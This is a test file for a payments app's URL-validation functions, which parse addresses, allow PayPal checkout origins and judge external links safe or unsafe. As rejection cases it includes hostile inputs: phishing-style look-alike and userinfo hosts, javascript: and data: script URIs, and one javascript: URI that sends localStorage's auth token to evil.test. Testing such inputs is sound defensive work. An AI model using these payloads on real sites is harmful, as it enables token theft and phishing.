import {
  defaultPaymentOrigins,
  isAllowedPaymentPage,
  isSafeExternalAddress,
  parseAddress,
  paymentPageOrigins,
} from './trusted_addresses';

describe('parseAddress', () => {
  it.each([
    ['https://www.paypal.com/checkoutnow?token=EC-1', 'https://www.paypal.com', '/checkoutnow'],
    ['HTTPS://WWW.PayPal.com:443/x', 'https://www.paypal.com', '/x'],
    ['http://127.0.0.1:080/sandbox', 'http://127.0.0.1', '/sandbox'],
    ['http://127.0.0.1:18080', 'http://127.0.0.1:18080', ''],
    ['tamoru://checkout/paypal/return?session_id=1', 'tamoru://checkout', '/paypal/return'],
    ['market://details?id=ma.tamoru.customer', 'market://details', ''],
    ['http://[::1]:8080/x', 'http://[::1]:8080', '/x'],
  ])('reads %s', (text, origin, path) => {
    expect(parseAddress(text)).toMatchObject({ origin, path });
  });

  it.each([
    ['a user name before the host', 'https://www.paypal.com@evil.test/'],
    ['a backslash', 'https://evil.test\\@www.paypal.com/'],
    ['white space', 'https://www.paypal.com /x'],
    ['a tab inside the scheme', 'java\tscript:alert(1)'],
    ['a control character', 'https://www.paypal.com/\u0000'],
    ['a percent-encoded host', 'https://www%2epaypal.com/'],
    ['a port out of range', 'https://www.paypal.com:99999/'],
    ['a port that is not a number', 'https://www.paypal.com:x/'],
    ['no scheme', '//www.paypal.com/'],
    ['a relative path', '/checkout/paypal/return'],
    ['nothing', ''],
  ])('refuses %s', (_name, text) => {
    expect(parseAddress(text)).toBeNull();
  });
});

describe('payment pages', () => {
  const build = (values: { apiBaseUrl?: string; environment?: string; paymentOrigins?: string }) =>
    paymentPageOrigins({
      apiBaseUrl: '',
      environment: 'production',
      paymentOrigins: '',
      ...values,
    });

  it.each([
    ['a release build without a setting', {}, defaultPaymentOrigins],
    [
      'a development build: the development server too',
      { environment: 'development', apiBaseUrl: 'http://127.0.0.1:8080/' },
      [...defaultPaymentOrigins, 'http://127.0.0.1:8080'],
    ],
    [
      'a staging build: not its server',
      { environment: 'staging', apiBaseUrl: 'https://staging.tamoru.ma' },
      defaultPaymentOrigins,
    ],
    [
      'a set list, where plain http and addresses with a path do not count',
      { paymentOrigins: ' https://pay.tamoru.ma , http://pay.example, https://x.example/path' },
      ['https://pay.tamoru.ma'],
    ],
  ])('%s', (_name, values, origins) => {
    expect(build(values)).toEqual(origins);
  });

  const origins = [...defaultPaymentOrigins, 'http://127.0.0.1:8080'];
  it.each([
    ['PayPal', 'https://www.paypal.com/checkoutnow?token=EC-1', true],
    ['PayPal sandbox', 'https://www.sandbox.paypal.com/checkoutnow', true],
    ['the development sandbox', 'http://127.0.0.1:8080/sandbox/paypal/approve?session_id=1', true],
    ['PayPal over plain http', 'http://www.paypal.com/checkoutnow', false],
    ['a look-alike host', 'https://www.paypal.com.evil.test/checkoutnow', false],
    ['a subdomain', 'https://evil.www.paypal.com/', false],
    ['a user name that looks like PayPal', 'https://www.paypal.com@evil.test/', false],
    ['another port of the development server', 'http://127.0.0.1:8081/sandbox', false],
    ['a script', "javascript:fetch('https://evil.test/?t='+localStorage.auth_token)", false],
    ['a data page', 'data:text/html,<script>alert(1)</script>', false],
    ['an intent', 'intent://www.paypal.com#Intent;scheme=https;end', false],
    ['the app scheme', 'tamoru://checkout/paypal/return', false],
    ['a relative address', '/sandbox/paypal/approve', false],
  ])('%s: %s', (_name, url, allowed) => {
    expect(isAllowedPaymentPage(url, origins)).toBe(allowed);
  });
});

describe('isSafeExternalAddress', () => {
  it.each([
    ['an https page', 'https://dl.tamoru.ma/app.apk', 'android', true],
    ['the store in the app', 'market://details?id=ma.tamoru.customer', 'android', true],
    ['the store in a browser', 'market://details?id=ma.tamoru.customer', 'web', false],
    ['plain http', 'http://dl.tamoru.ma/app.apk', 'android', false],
    ['a script', 'javascript:alert(document.cookie)', 'web', false],
    ['a script in capitals, with spaces before', '  JavaScript:alert(1)', 'web', false],
    ['an intent', 'intent://scan/#Intent;scheme=zxing;end', 'android', false],
    ['a file', 'file:///data/data/ma.tamoru.customer/x', 'android', false],
    ['a data page', 'data:text/html,hi', 'web', false],
    ['https without a host', 'https:/x', 'web', false],
  ])('%s', (_name, url, platform, safe) => {
    expect(isSafeExternalAddress(url, platform)).toBe(safe);
  });
});
